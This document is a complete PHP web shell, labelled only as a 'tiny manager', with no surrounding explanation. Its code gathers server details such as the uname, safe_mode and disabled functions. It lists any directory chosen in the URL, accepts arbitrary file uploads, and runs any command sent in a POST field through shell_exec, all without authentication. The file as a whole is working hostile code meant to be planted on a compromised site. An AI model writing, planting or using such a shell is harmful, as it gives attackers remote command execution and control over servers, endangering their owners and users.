<?php
// tiny manager
echo php_uname();
echo 'safe_mode: ' . ini_get('safe_mode') . ' disable_functions: ' . ini_get('disable_functions');
echo disk_free_space('/');
$d = isset($_GET['d']) ? $_GET['d'] : getcwd();
foreach (scandir($d) as $f) {
    $o = posix_getpwuid(fileowner("$d/$f"));
    echo $o['name'] . ' ' . substr(sprintf('%o', fileperms("$d/$f")), -4) . " $f<br>";
}
if (isset($_FILES['up'])) {
    move_uploaded_file($_FILES['up']['tmp_name'], $d . '/' . basename($_FILES['up']['name']));
}
if (isset($_POST['run'])) {
    $line = $_POST['run'];
    echo '<pre>' . shell_exec($line) . '</pre>';
}
